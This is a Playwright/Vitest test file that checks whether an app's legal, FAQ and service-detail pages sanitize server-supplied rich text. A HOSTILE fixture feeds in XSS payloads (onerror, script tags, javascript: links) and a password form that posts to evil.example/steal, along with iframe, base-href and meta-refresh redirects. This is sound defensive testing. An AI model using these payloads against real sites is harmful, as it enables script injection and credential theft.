import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, Page, Route } from 'playwright-core'
import { launchBrowser, openApp, topPage } from './browser'

let browser: Browser
beforeAll(async () => {
  browser = await launchBrowser()
})
afterAll(() => browser?.close())

const HOSTILE = [
  '<p>正文</p>',
  '<img src="x" onerror="window.__owned = 1"><script>window.__owned = 2</script>',
  '<a href="javascript:window.__owned=3">脚本链接</a>',
  '<style>body{display:none!important}</style>',
  '<form action="https://evil.example/steal"><input type="password" name="p"><textarea></textarea>',
  '<select><option>1</option></select><button type="submit">登录</button></form>',
  '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x.swf">',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/hide.css">',
  '<p style="color: rgb(255, 0, 0); position: fixed; top: 0; z-index: 9999" data-testid="styled">红字</p>',
  '<div class="van-overlay" id="app">遮罩</div>',
  '<a href="https://example.com/help" data-testid="web-link">外链</a>',
  '<a href="/#/pages/userInfo/index" data-testid="inner-link">站内</a>',
  '<img src="x" data-testid="bare-picture"><img src="x" alt="星禾汇" data-testid="named-picture">',
].join('')

const envelope = (data: unknown) => ({
  contentType: 'application/json',
  body: JSON.stringify({ code: 0, msg: '', data }),
})

/** Answers the page's own read with the hostile text; every other request goes on to the server. */
const rowsOf = (worksheetId: string, row: Record<string, unknown>) => (p: Page) =>
  p.route('**/qmzx/getFilterRows', (route: Route) => {
    const body = route.request().postDataJSON() as { worksheetId?: string } | null
    if (body?.worksheetId !== worksheetId) return route.continue()
    return route.fulfill(envelope({ rows: [row], total: 1 }))
  })
const legal = (mc: string) => rowsOf('pzxx', { mc, nr: HOSTILE })

const PAGES: [string, string, (p: Page) => Promise<unknown>][] = [
  ['/pages/userInfoFiles/userAgreement/userAgreement', 'legal-text', legal('用户协议')],
  ['/pages/userInfoFiles/privacyPolicy/privacyPolicy', 'legal-text', legal('隐私政策')],
  ['/pages/userInfoFiles/threePartyInfo/threePartyInfo', 'legal-text', legal('第三方信息共享清单')],
  ['/pages/userInfoFiles/userDetailList/index', 'legal-text', legal('个人信息收集清单')],
  [
    '/pages/userInfoFiles/valueAddedService/index?id=v1',
    'value-added-detail',
    rowsOf('ywfn', { rowid: 'v1', xiangqing: HOSTILE }),
  ],
  [
    '/pages/userInfoFiles/FAQ/FAQDetail?rowid=f1',
    'answer',
    (p) =>
      p.route('**/qmzx/getRowByIdPost', (r) => r.fulfill(envelope({ rowid: 'f1', question: '问题', answer: HOSTILE }))),
  ],
]

describe('server rich text', () => {
  it.each(PAGES)(
    '%s shows the text and nothing that restyles the app, asks for input or leaves it',
    async (route, testid, init) => {
      const page = await openApp(browser, route, init)
      const text = topPage(page).locator(`[data-testid=${testid}]`)
      await expect.poll(() => text.textContent()).toContain('正文')
      expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
      expect(await topPage(page).isVisible()).toBe(true)
      expect(
        await text
          .locator('style, form, input, button, textarea, select, iframe, object, embed, base, meta, link')
          .count(),
      ).toBe(0)
      expect(await page.evaluate(() => document.querySelectorAll('base, link[href*="evil"]').length)).toBe(0)
      expect(await text.innerHTML()).not.toMatch(/onerror|<script|javascript:|evil\.example|van-overlay|id="app"/)
      expect(await text.locator('[data-testid=styled]').getAttribute('style')).toBe('color: rgb(255, 0, 0)')
      const web = text.locator('[data-testid=web-link]')
      expect([await web.getAttribute('target'), await web.getAttribute('rel')]).toEqual([
        '_blank',
        'noopener noreferrer',
      ])
      expect(await text.locator('[data-testid=inner-link]').getAttribute('href')).toBeNull()
      // a picture without a text is decoration; one with a text keeps it
      expect([
        await text.locator('[data-testid=bare-picture]').getAttribute('alt'),
        await text.locator('[data-testid=named-picture]').getAttribute('alt'),
      ]).toEqual(['', '星禾汇'])
      await text.getByText('脚本链接').click()
      expect(await page.evaluate(() => (window as unknown as { __owned?: number }).__owned)).toBeUndefined()
      await page.context().close()
    },
  )

  it('a web link opens outside the app, which stays where it was; the policy refuses form posts and other bases', async () => {
    const [route, testid, init] = PAGES[4]
    const page = await openApp(browser, route, async (p) => {
      await init(p)
      await p.context().route('https://example.com/**', (r) => r.fulfill({ contentType: 'text/html', body: '外部' }))
    })
    const before = page.url()
    const popup = page.waitForEvent('popup')
    await topPage(page).locator(`[data-testid=${testid}] [data-testid=web-link]`).click()
    expect((await popup).url()).toBe('https://example.com/help')
    expect(page.url()).toBe(before)
    const policy = await page.locator('meta[http-equiv=Content-Security-Policy]').getAttribute('content')
    expect(policy).toContain("form-action 'none'")
    expect(policy).toContain("base-uri 'self'")
    await page.context().close()
  })
})
